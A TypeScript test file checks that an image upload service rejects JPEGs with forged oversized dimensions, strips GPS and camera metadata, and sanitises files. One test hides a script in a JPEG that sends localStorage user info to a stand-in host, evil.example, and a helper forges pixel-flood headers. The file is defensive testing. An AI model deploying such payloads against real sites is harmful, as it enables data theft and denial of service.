import { readFileSync } from 'node:fs';
import { join } from 'node:path';
import sharp from 'sharp';
import { afterEach, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { databases, testBackend, type TestBackend } from '../testing';
import { decodeBudget, inspectJpeg, PIXELS_IN_FLIGHT } from './uploads';

let tb: TestBackend;
let me: { uid: number; pwd: string };
beforeEach(async () => {
  tb = await testBackend();
  me = await tb.login('13800138000');
});
afterEach(() => tb.close());

let plain: Buffer;
beforeAll(async () => {
  plain = await sharp({ create: { width: 16, height: 12, channels: 3, background: '#c33' } })
    .jpeg()
    .toBuffer();
});

/** The same JPEG with its frame header claiming another size: a "pixel flood" costs a few hundred bytes. */
function claiming(jpeg: Buffer, width: number, height: number): Buffer {
  const out = Buffer.from(jpeg);
  for (let pos = 2; pos < out.length;) {
    const marker = out[pos + 1];
    const len = out.readUInt16BE(pos + 2);
    if (marker === 0xc0 || marker === 0xc2) {
      out.writeUInt16BE(height, pos + 5);
      out.writeUInt16BE(width, pos + 7);
      return out;
    }
    pos += 2 + len;
  }
  throw new Error('no frame header');
}

/** A comment segment right after SOI, and the same text appended after the end of the picture. */
function withPayload(jpeg: Buffer, payload: string): Buffer {
  const text = Buffer.from(payload, 'latin1');
  const com = Buffer.alloc(4);
  com.writeUInt16BE(0xfffe, 0);
  com.writeUInt16BE(text.length + 2, 2);
  return Buffer.concat([jpeg.subarray(0, 2), com, text, jpeg.subarray(2), text]);
}

const upload = (data: Buffer) => tb.main('Uploader', { picData: data.toString('base64'), picType: 'JPEG' }, me);
const storedOf = (url: string) => readFileSync(join(tb.config.uploadsDir, new URL(url).pathname.replace('/Uploads/', '')));
const uploadCount = () => (tb.backend.ctx.sqlite.prepare('SELECT COUNT(*) AS n FROM upload_file').get() as { n: number }).n;

describe('uploaded pictures', () => {
  it.each([
    ['8000 × 8000 (64 megapixels)', 8000, 8000],
    ['6000 × 5000 (30 megapixels, each side allowed)', 6000, 5000],
    ['a side over 8000 pixels', 8001, 10],
    ['65535 × 65535', 65535, 65535],
  ])('refuses a picture claiming %s before decoding it, and stores nothing', async (_name, w, h) => {
    const flood = claiming(plain, w, h);
    expect(inspectJpeg(flood)).toEqual({ width: w, height: h });
    const before = uploadCount();
    expect(await upload(flood)).toMatchObject({
      isok: false,
      statuscode: '140204',
      description: '图片尺寸过大，请选择每边不超过8000像素、总像素不超过2400万的图片',
    });
    expect(uploadCount()).toBe(before);
  });

  it('takes a picture of exactly 24 megapixels', async () => {
    const big = await sharp({ create: { width: 6000, height: 4000, channels: 3, background: '#888' } })
      .jpeg({ quality: 50 })
      .toBuffer();
    const env = await upload(big);
    expect(env.isok).toBe(true);
    expect(await sharp(storedOf((env.data as any).File.URL)).metadata()).toMatchObject({ width: 6000, height: 4000 });
  });

  it('strips the metadata (GPS position, camera tags) and keeps the picture upright', async () => {
    const tagged = await sharp({ create: { width: 16, height: 12, channels: 3, background: '#3a6' } })
      .jpeg()
      .withMetadata({ orientation: 6, exif: { IFD0: { Copyright: 'kevra-member-7', Make: 'PhoneCam' }, IFD3: { GPSLatitudeRef: 'N', GPSLatitude: '39/1 54/1 27/1' } } })
      .toBuffer();
    expect((await sharp(tagged).metadata()).exif).toBeDefined();
    const env = await upload(tagged);
    expect(env.isok).toBe(true);
    const stored = storedOf((env.data as any).File.URL);
    const meta = await sharp(stored).metadata();
    expect(meta).toMatchObject({ format: 'jpeg', width: 12, height: 16 });
    expect([meta.exif, meta.icc, meta.xmp, meta.iptc, meta.orientation]).toEqual([undefined, undefined, undefined, undefined, undefined]);
    expect(stored.includes('kevra-member-7')).toBe(false);
    expect(stored.includes('PhoneCam')).toBe(false);
  });

  it('drops a script hidden in a valid JPEG: the stored file holds pixels only', async () => {
    const payload = '<html><script>fetch("//evil.example/"+localStorage.userinfo)</script></html>';
    const hidden = withPayload(plain, payload);
    expect(inspectJpeg(hidden)).toEqual({ width: 16, height: 12 });
    const env = await upload(hidden);
    expect(env.isok).toBe(true);
    const url = (env.data as any).File.URL;
    const stored = storedOf(url);
    expect(stored.includes('<script')).toBe(false);
    expect(stored.includes('evil.example')).toBe(false);
    const served = await tb.backend.ctx.servers.main.inject({ method: 'GET', url: new URL(url).pathname });
    expect(served.headers['content-type']).toBe('image/jpeg');
    expect(served.headers['x-content-type-options']).toBe('nosniff');
    expect(served.body.includes('<script')).toBe(false);
  });

  it('refuses a JPEG whose structure passes but whose picture data do not decode', async () => {
    const broken = Buffer.from(plain);
    // Keep every segment in place, but make the first Huffman table impossible.
    const dht = broken.indexOf(Buffer.from([0xff, 0xc4]));
    broken.fill(0xff, dht + 5, dht + 5 + 16);
    const env = await upload(broken);
    expect(env).toMatchObject({ isok: false, statuscode: '140203', description: '图片数据有误，请上传JPEG图片' });
  });

  it('refuses a moment whose second picture is a pixel flood, and publishes nothing', async () => {
    const count = () => (tb.backend.ctx.sqlite.prepare('SELECT COUNT(*) AS n FROM moment').get() as { n: number }).n;
    const before = { moments: count(), files: uploadCount() };
    const env = await tb.circle(
      'Circle.CustomerDynamic',
      {
        key: 'Add',
        cuid: me.uid,
        dynamicText: '今天练腿',
        Actibityuid: '',
        Locationaddress: '',
        longitude: '',
        latitude: '',
        picData: JSON.stringify([plain.toString('base64'), claiming(plain, 8000, 8000).toString('base64')]),
        picType: 'JPEG',
      },
      me,
    );
    expect(env).toMatchObject({ isok: false, statuscode: '140204' });
    expect({ moments: count(), files: uploadCount() }).toEqual(before);
  });
});

describe.each(databases())('pictures uploaded at once on %s', (kind) => {
  it('are decoded within the pixels in flight: twenty 24-megapixel pictures, at most 50 megapixels at a time, each stored or refused as busy', async () => {
    const own = await testBackend({ database: kind });
    try {
      const who = await own.login('13800138000');
      const big = await sharp({ create: { width: 6000, height: 4000, channels: 3, background: '#6a8' } })
        .jpeg({ quality: 70 })
        .toBuffer();
      decodeBudget.peak = 0;
      const replies = await Promise.all(Array.from({ length: 20 }, () => own.main('Uploader', { picData: big.toString('base64'), picType: 'JPEG' }, who)));
      expect(replies.every((r) => r.isok || r.description === '服务器繁忙，请稍后再试')).toBe(true);
      expect(replies.filter((r) => r.isok).length).toBeGreaterThan(0);
      expect(decodeBudget.peak).toBeLessThanOrEqual(PIXELS_IN_FLIGHT);
      expect(decodeBudget.peak).toBeGreaterThan(24_000_000);
    } finally {
      await own.close();
    }
  }, 120_000);
});
